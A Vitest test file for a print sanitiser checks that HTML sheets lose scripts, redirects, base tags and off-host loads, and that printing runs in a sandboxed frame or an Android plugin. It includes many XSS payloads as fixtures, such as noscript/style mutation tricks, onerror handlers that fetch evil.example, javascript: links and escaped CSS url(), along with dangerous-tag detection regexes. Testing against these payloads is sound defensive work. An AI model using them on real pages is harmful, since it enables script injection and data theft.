// @vitest-environment jsdom
import { Capacitor } from '@capacitor/core'
import { afterEach, describe, expect, it, vi } from 'vitest'
import { A4_PAGE_FORMAT, PAGE_FORMAT_CSS } from './print'
import { CapacitorPrint, PRINT_START_TIMEOUT_MS, SandboxedFramePrint } from './printAdapters'
import { cleanCss, preparePrintDocument } from './printDocument'
import { PRINT_FRAME_SCRIPT, scriptHash } from './printFrameScript'

const IMAGES = 'https://images.dealvo.test'

/**
 * Lifted with the mock that uses it. Its calls add up over the whole file, so the expected count
 * of one holds while a single test prints through the plugin.
 */
const nativePrint = vi.hoisted(() => vi.fn(async (_: { name: string; html: string }) => {}))
vi.mock('@capgo/capacitor-printer', () => ({ Printer: { printHtml: nativePrint } }))

/**
 * The sheet carries what must go (a refresh, a base address, an inline script and one from another
 * host, an `onerror`) beside the marked heading that must stay. If the inline script ran in the
 * app's page, it would leave `data-owned` on the body, which a frame test looks for.
 */
const SHEET = `<!DOCTYPE html><html><head><title>Toyota Camry</title>
<meta http-equiv="refresh" content="0;url=https://elsewhere.example/">
<base href="https://elsewhere.example/">
<script>parent.document.body.dataset.owned = '1'</script></head>
<body><h1 data-marker="sheet">Toyota Camry 2020</h1><img src="x" onerror="alert(1)"><script src="https://elsewhere.example/x.js"></script></body></html>`

/**
 * A document made by DOMParser runs no scripts, so the hostile samples can be inspected without
 * setting them off.
 */
function parse(html: string): Document {
  return new DOMParser().parseFromString(html, 'text/html')
}

/**
 * Without `script` the policy forbids scripts altogether, as for the Android plugin; with it, that
 * one script is added and allowed by its hash.
 */
const prepare = (html: string, script?: { source: string; token: string }) =>
  preparePrintDocument(html, { jobName: 'Document', imageOrigin: IMAGES, script })

/** Tags that run, navigate, frame or submit, counted in the text itself, whatever a parser makes of it. */
const DANGEROUS_TAGS = /<\s*(base|script|noscript|template|iframe|frame|object|embed|form|link|portal)\b/gi

/** Every address in the prepared document that the browser would fetch or follow by itself. */
function fetchedAddresses(doc: Document): string[] {
  const found: string[] = []
  for (const el of doc.querySelectorAll('*')) {
    // Links in `a` and `area` are left out, since they are followed on a click and not by the
    // browser itself. In a `srcset` the first word of each comma-separated candidate is its
    // address: "a.png 1x, b.png 2x" gives a.png and b.png.
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      if (name === 'style')
        found.push(...[...attr.value.matchAll(/url\(\s*['"]?([^'")]*)/gi)].map((m) => m[1]!))
      else if (name === 'srcset') found.push(...attr.value.split(',').map((c) => c.trim().split(/\s+/)[0]!))
      else if (['src', 'poster', 'background', 'data', 'action', 'formaction'].includes(name))
        found.push(attr.value)
      else if ((name === 'href' || name === 'xlink:href') && !['a', 'area'].includes(el.localName))
        found.push(attr.value)
    }
  }
  for (const style of doc.querySelectorAll('style')) {
    found.push(...[...(style.textContent ?? '').matchAll(/url\(\s*['"]?([^'")]*)/gi)].map((m) => m[1]!))
    // Recorded as a bare word that the filter below cannot let through, so an import counts
    // whichever host it names.
    if (/@import/i.test(style.textContent ?? '')) found.push('@import')
  }
  // Relative addresses stay in the list and so count as findings. The slash after the origin
  // matters: without it, a longer host name that merely begins with the same text would pass.
  return found.filter((a) => !/^(data|blob):/.test(a) && !a.startsWith(`${IMAGES}/`))
}

/** Everything in a prepared document that could run, move the frame or load from another host. */
function hazards(prepared: string): string[] {
  const doc = parse(prepared)
  const out: string[] = []
  // Our own script tag would be counted too, so `hazards` suits documents prepared without
  // `script`.
  out.push(...[...prepared.matchAll(DANGEROUS_TAGS)].map((m) => `<${m[1]}>`))
  // The prepared head has two meta tags of its own, the policy being one. Counting in the text
  // also finds one that a parser would take for the content of a style or noscript element.
  const metas = [...prepared.matchAll(/<\s*meta\b/gi)].length
  if (metas !== 2) out.push(`${metas} meta tags`)
  for (const el of doc.querySelectorAll('*')) {
    for (const attr of el.attributes) if (/^on/i.test(attr.name)) out.push(`${el.localName}[${attr.name}]`)
  }
  out.push(...fetchedAddresses(doc))
  return out
}

describe('the document made ready to print', () => {
  it('lays the pages out on A4 with 2 cm margins', async () => {
    // The text is spelt out, not built from the constants, so a change to either shows up here.
    expect(PAGE_FORMAT_CSS).toBe('@page { size: 595.2756pt 841.8898pt; margin: 56.6929pt; }')
    // A point is 1/72 inch and an inch 2.54 cm, so 595.2756 / 72 * 2.54 comes to 21.0 cm; three
    // digits allow a difference under 0.0005 cm.
    expect((A4_PAGE_FORMAT.widthPt / 72) * 2.54).toBeCloseTo(21.0, 3)
    expect((A4_PAGE_FORMAT.heightPt / 72) * 2.54).toBeCloseTo(29.7, 3)
    expect((A4_PAGE_FORMAT.marginPt / 72) * 2.54).toBeCloseTo(2.0, 3)
    const doc = parse(await prepare(SHEET))
    expect(doc.head.querySelector('style')?.textContent).toBe(PAGE_FORMAT_CSS)
  })

  it('keeps the sheet but none of its scripts, redirects or base address; the job name is its title', async () => {
    const prepared = await prepare(SHEET)
    expect(prepared.startsWith('<!DOCTYPE html>')).toBe(true)
    const doc = parse(prepared)
    expect(doc.querySelector('[data-marker="sheet"]')?.textContent).toBe('Toyota Camry 2020')
    expect(hazards(prepared)).toEqual([])
    expect(doc.title).toBe('Document')
    // The sheet's own title must be replaced, not joined by a second one.
    expect(doc.querySelectorAll('title')).toHaveLength(1)
  })

  it('opens its head with a content policy that lets nothing run, connect, frame or submit, or only our script', async () => {
    const plain = parse(await prepare(SHEET))
    const policy = plain.head.querySelector('meta[http-equiv]')!
    // The place matters: a policy in a meta tag does not govern what stands before it, so it has
    // to come ahead of the styles and everything taken from the sheet.
    expect(policy).toBe(plain.head.children[1])
    expect(policy.getAttribute('http-equiv')).toBe('Content-Security-Policy')
    // Compared as a whole list, so a directive added, dropped or moved fails the test. Inline
    // styles have to be allowed, because the page format and the sheet's own styles are inline.
    expect(policy.getAttribute('content')!.split('; ')).toEqual([
      "default-src 'none'",
      "script-src 'none'",
      "style-src 'unsafe-inline'",
      `img-src data: blob: ${IMAGES}`,
      `font-src data: blob: ${IMAGES}`,
      "connect-src 'none'",
      "frame-src 'none'",
      "object-src 'none'",
      "base-uri 'none'",
      "form-action 'none'",
    ])

    const withOurs = parse(await prepare(SHEET, { source: 'print()', token: 't0ken' }))
    expect(withOurs.head.querySelector('meta[http-equiv]')!.getAttribute('content')).toContain(
      `script-src '${await scriptHash('print()')}'`,
    )
    const scripts = [...withOurs.querySelectorAll('script')]
    // The token sits in an attribute and not in the script's text. The hash covers the text alone,
    // so it stays the same whatever the token is.
    expect(scripts.map((s) => [s.getAttribute('data-token'), s.textContent])).toEqual([['t0ken', 'print()']])
  })

  it('an HTML fragment without head or doctype still gets the page format', async () => {
    const doc = parse(await prepare('<p>only a line</p>'))
    expect(doc.head.querySelector('style')?.textContent).toBe(PAGE_FORMAT_CSS)
    expect(doc.body.textContent).toBe('only a line')
  })

  // Each of these got past the old one-pass clean-up, or would: none may leave anything that runs,
  // navigates or loads from a host other than the image host.
  it.each([
    [
      'a meta refresh hidden from the first parse',
      '<noscript><style></noscript><meta http-equiv="refresh" content="0;url=https://evil.example/"></style></noscript>',
    ],
    [
      'a base address hidden from the first parse',
      '<noscript><style></noscript><base href="https://evil.example/"></style></noscript><img src="a.png">',
    ],
    ['svg onload', '<svg onload="parent.postMessage(1,\'*\')"><circle r="4"/></svg>'],
    ['img onerror', '<img src=x onerror="fetch(\'https://evil.example/\')">'],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    [
      'a form that submits elsewhere',
      '<form action="https://evil.example/"><input name="a"><button>go</button></form>',
    ],
    ['a button that submits elsewhere', '<button formaction="https://evil.example/">go</button>'],
    ['a style sheet from another host', '<link rel="stylesheet" href="https://evil.example/s.css">'],
    ['an imported document', '<link rel="import" href="https://evil.example/x.html">'],
    [
      'a style sheet imported by CSS',
      '<style>@import url("https://evil.example/s.css"); p{color:red}</style>',
    ],
    ['CSS url() to another host', '<style>body{background:url(https://evil.example/bg.png)}</style>'],
    [
      'CSS url() in a style attribute',
      '<p style="background-image: url(\'https://evil.example/p.png\')">x</p>',
    ],
    ['CSS url() spelt with escapes', '<style>body{background:\\75 rl(https://evil.example/e.png)}</style>'],
    [
      'a font from another host',
      '<style>@font-face{font-family:x;src:url(https://evil.example/f.woff)}</style>',
    ],
    [
      'a picture from another host',
      '<img src="https://evil.example/track.gif"><video poster="https://evil.example/p.png"></video>',
    ],
    [
      'a picture set from another host',
      '<img srcset="https://evil.example/a.png 1x, https://evil.example/b.png 2x">',
    ],
    [
      'an svg image from another host',
      '<svg><image href="https://evil.example/i.png"/><use xlink:href="https://evil.example/u.svg#a"/></svg>',
    ],
    [
      'object and embed',
      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
    ],
    ['a template', '<template><img src=x onerror=alert(1)></template>'],
    ['a javascript link', '<a href="javascript:alert(1)">x</a>'],
  ])('%s', async (_, hostile) => {
    // The sample follows a heading of the sheet, so the last check can tell a careful clean-up
    // from one that throws the whole body away.
    const prepared = await prepare(
      `<!DOCTYPE html><html><head></head><body><h1>Sheet</h1>${hostile}</body></html>`,
    )
    expect(hazards(prepared)).toEqual([])
    // Checked apart because `hazards` passes over the addresses of links.
    expect(parse(prepared).querySelector('a[href^="javascript"]')).toBeNull()
    expect(parse(prepared).body.textContent).toContain('Sheet')
  })

  it('keeps what the sheet may have: pictures of the image host, data pictures, its own styles', async () => {
    const prepared = await prepare(`<style>h1{color:#123;background:url("${IMAGES}/bg.png")}</style>
<h1 style="border-image: url(data:image/png;base64,AAAA) 1">Camry</h1>
<img src="${IMAGES}/uploads/cars/1/a.jpg" srcset="${IMAGES}/a.jpg 1x, https://evil.example/b.jpg 2x">
<a href="https://www.varenta.example/ad/1">the ad</a>`)
    const doc = parse(prepared)
    expect(doc.querySelector('img')!.getAttribute('src')).toBe(`${IMAGES}/uploads/cars/1/a.jpg`)
    // Candidates are judged one by one: the image host's 1x stays and the other host's 2x goes,
    // leaving a valid set.
    expect(doc.querySelector('img')!.getAttribute('srcset')).toBe(`${IMAGES}/a.jpg 1x`)
    // Index 1, because the page format is the first style element.
    expect(doc.querySelectorAll('style')[1]!.textContent).toBe(
      `h1{color:#123;background:url("${IMAGES}/bg.png")}`,
    )
    expect(doc.querySelector('h1')!.getAttribute('style')).toContain('url(data:image/png;base64,AAAA)')
    // An ordinary link to another host is kept, as it loads nothing by itself.
    expect(doc.querySelector('a')!.getAttribute('href')).toBe('https://www.varenta.example/ad/1')
  })

  // A refused address becomes `none` and the rest of the rule stays; an import goes together with
  // its semicolon, which leaves the space after it. Where an escape (`\75 ` is the letter u) or
  // `image-set` could hide an address, the whole text is emptied. A relative address is refused
  // like one of another host.
  it.each([
    ['p{color:red}', 'p{color:red}'],
    ['p{background:url(https://evil.example/x)}', 'p{background:none}'],
    [`p{background:url('${IMAGES}/x.png')}`, `p{background:url('${IMAGES}/x.png')}`],
    ['@import "https://evil.example/s.css"; p{color:red}', ' p{color:red}'],
    ['p{background:\\75 rl(https://evil.example/x)}', ''],
    ['p{background:image-set("https://evil.example/x.png" 1x)}', ''],
    ['p{background:url(/relative.png)}', 'p{background:none}'],
  ])('CSS %s becomes %s', (css, cleaned) => {
    expect(cleanCss(css, IMAGES)).toBe(cleaned)
  })
})

describe('printing in the browser from a sandboxed frame', () => {
  // A test may end with its job still waiting and its frame in the page. Emptying the body lets
  // the next `frame()` find its own frame, and real timers keep a faked clock out of the next
  // test.
  afterEach(() => {
    vi.useRealTimers()
    document.body.innerHTML = ''
  })

  // It throws when there is no frame, because `vi.waitFor` tries again for as long as its callback
  // throws.
  function frame(): HTMLIFrameElement {
    const f = document.querySelector<HTMLIFrameElement>('iframe[data-testid="print-frame"]')
    if (!f) throw new Error('no print frame')
    return f
  }

  /** The frame, once the sheet has been prepared (the sanitiser loads with the first sheet). */
  async function framed(): Promise<HTMLIFrameElement> {
    // Under fake timers `vi.waitFor` moves the clock on by the interval at each try, so a short
    // one uses up little of the start limit.
    return vi.waitFor(() => frame(), { interval: 5 })
  }

  /** What our script in the frame posts: its token, read from the frame's own document. */
  function post(step: string, { token, source }: { token?: string; source?: Window | null } = {}) {
    // The message is made here and sent to the app's window, so the frame's script need not run.
    // By default it has the right token and the right source; a test replaces one of them to see
    // it ignored.
    const own = /data-token="([0-9a-f]+)"/.exec(frame().srcdoc)![1]
    window.dispatchEvent(
      new MessageEvent('message', {
        data: { token: token ?? own, step },
        source: source ?? frame().contentWindow,
      }),
    )
  }

  it('the frame has an origin of its own and runs no script but ours; the app never holds the sheet', async () => {
    // Not awaited: no "end" is posted in this test, so the job does not finish.
    void new SandboxedFramePrint().printHtml(SHEET, 'Document')
    const f = await framed()
    // `allow-same-origin` must stay out, since it would give the sheet the app's origin.
    // `allow-modals` is what lets a sandboxed frame open the print dialog. Sorting makes the order
    // of the words irrelevant.
    expect(f.getAttribute('sandbox')!.split(/\s+/).sort()).toEqual(['allow-modals', 'allow-scripts'])
    expect(f.srcdoc).toContain('Toyota Camry 2020')
    expect(f.srcdoc).toContain(PAGE_FORMAT_CSS)
    expect(f.srcdoc).not.toContain('parent.document')
    expect(document.querySelector('[data-marker]')).toBeNull()
    expect(document.body.dataset.owned).toBeUndefined()
    // Our one script, always the same text, allowed by its hash (the app's policy names it too).
    const doc = parse(f.srcdoc)
    expect([...doc.querySelectorAll('script')].map((x) => x.textContent)).toEqual([PRINT_FRAME_SCRIPT])
    expect(doc.querySelector('meta[http-equiv]')!.getAttribute('content')).toContain(
      `script-src '${await scriptHash(PRINT_FRAME_SCRIPT)}'`,
    )
  })

  it('ends when the frame says the dialog closed, and takes the frame away', async () => {
    let done = false
    const job = new SandboxedFramePrint().printHtml(SHEET, 'Document').then(() => (done = true))
    await framed()
    post('start')
    await Promise.resolve()
    // "start" just reports that the dialog opened, so the job must still be pending.
    expect(done).toBe(false)
    post('end')
    await job
    expect(document.querySelector('iframe')).toBeNull()
  })

  it('ignores messages from elsewhere or with another token', async () => {
    let done = false
    const job = new SandboxedFramePrint().printHtml(SHEET, 'Document').then(() => (done = true))
    await framed()
    // First the right source with a wrong token, then the right token from a wrong source: each
    // check has to refuse by itself.
    post('end', { token: 'not-ours' })
    post('end', { source: window })
    // A timer turn lets the promise callbacks already queued run, so a job ended by mistake would
    // show in `done`.
    await new Promise((r) => setTimeout(r, 0))
    expect(done).toBe(false)
    // The genuine message must still work after the ignored ones, so these may not have stopped
    // the listening.
    post('end')
    await job
  })

  it('fails when the dialog never opens', async () => {
    // Faked before the job begins, so that its start limit is set on the clock the test moves.
    vi.useFakeTimers()
    const job = new SandboxedFramePrint().printHtml(SHEET, 'Document')
    await framed()
    // The expectation is attached before the clock moves; otherwise the rejection could come while
    // nothing handles it.
    const failed = expect(job).rejects.toThrow('did not open')
    vi.advanceTimersByTime(PRINT_START_TIMEOUT_MS + 1)
    await failed
    expect(document.querySelector('iframe')).toBeNull()
  })

  it('a dialog left open past the start limit is still waited for', async () => {
    vi.useFakeTimers()
    let done = false
    const job = new SandboxedFramePrint().printHtml(SHEET, 'Document').then(() => (done = true))
    await framed()
    post('start')
    // Three times the limit passes after "start", which must have called the limit off: the frame
    // stays and the job waits for "end".
    vi.advanceTimersByTime(PRINT_START_TIMEOUT_MS * 3)
    await Promise.resolve()
    expect(done).toBe(false)
    expect(document.querySelector('iframe')).not.toBeNull()
    post('end')
    await job
  })
})

describe('printing on Android', () => {
  it("hands the print plugin the same prepared document, without the browser frame's script", async () => {
    // Sends `CapacitorPrint` to the plugin instead of the browser's frame; the last check confirms
    // that no frame was made.
    vi.spyOn(Capacitor, 'isNativePlatform').mockReturnValue(true)
    const hostile =
      '<noscript><style></noscript><meta http-equiv="refresh" content="0;url=https://evil.example/"></style></noscript>'
    // The sample goes in before the closing body tag. Its refresh lies within what a first parse
    // may read as style text, so it tests that this path gets the full clean-up too.
    await new CapacitorPrint().printHtml(SHEET.replace('</body>', `${hostile}</body>`), 'Document')
    expect(nativePrint).toHaveBeenCalledTimes(1)
    const { name, html } = nativePrint.mock.calls[0]![0]
    expect(name).toBe('Document')
    expect(hazards(html)).toEqual([])
    const doc = parse(html)
    expect(doc.querySelector('[data-marker="sheet"]')?.textContent).toBe('Toyota Camry 2020')
    expect(doc.querySelector('meta[http-equiv]')!.getAttribute('content')).toContain("script-src 'none'")
    expect(doc.querySelectorAll('script')).toHaveLength(0)
    expect(document.querySelector('iframe')).toBeNull()
  })
})
